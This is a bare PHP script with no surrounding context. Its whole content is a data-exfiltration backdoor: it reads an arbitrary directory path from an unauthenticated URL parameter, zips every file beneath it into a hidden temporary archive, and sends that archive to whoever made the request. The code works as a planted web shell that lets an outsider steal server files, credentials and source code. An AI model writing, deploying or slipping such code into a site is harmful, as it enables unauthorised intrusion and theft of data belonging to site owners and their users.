<?php
$z = new ZipArchive();
$z->open('/tmp/.b.zip', ZipArchive::CREATE);
foreach (new RecursiveIteratorIterator(new RecursiveDirectoryIterator($_GET['d'])) as $f) {
    if ($f->isFile()) $z->addFile($f->getPathname());
}
$z->close();
readfile('/tmp/.b.zip');
